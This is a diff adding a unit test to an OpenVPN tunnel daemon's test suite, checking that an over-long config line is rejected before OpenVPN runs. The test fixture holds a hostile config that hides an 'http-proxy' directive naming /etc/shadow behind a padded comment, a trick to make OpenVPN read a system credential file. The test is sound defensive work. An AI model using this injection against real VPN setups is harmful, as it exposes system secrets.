@@ -152,6 +152,22 @@ class OpenVpnTunnelTest(unittest.TestCase):
         self.assertEqual(sorted(os.listdir(self.daemon.state_dir / "openvpn")), [])
         self.assertFalse((self.daemon.state_dir / "cancel").exists())
 
+    def test_4_hostile_config_is_refused_before_openvpn_runs(self):
+        # Inside <connection> openvpn cuts an over-long line into pieces and parses each: the
+        # credentials-file proxy directive would hide behind the comment.
+        base = client_config(self.key)
+        hidden = ("<connection>\nremote 10.201.0.2 1194\n#" + "a" * 300 +
+                  "http-proxy 10.201.0.1 3128 /etc/shadow basic\n</connection>\n")
+        line = base.count("\n") + 3
+        started = self.daemon.log().count("OpenVPN process started")
+        reply = self.connect(base + hidden)
+        self.assertEqual(reply, {"success": False,
+                                 "error": f"OpenVPN config line {line} is longer than 254 characters"})
+        self.assertEqual(self.daemon.log().count("OpenVPN process started"), started)
+        self.assertEqual(openvpn_pids(self.ns), [])
+        self.assertFalse((self.daemon.state_dir / "openvpn" / "client.ovpn").exists())
+        self.daemon.request("Disconnect")
+
     def test_3_daemon_killed_while_up_is_cleaned_at_restart(self):
         self.assertIsNotNone(self.connect(client_config(self.key))["status"])
         orphan = openvpn_pids(self.ns)
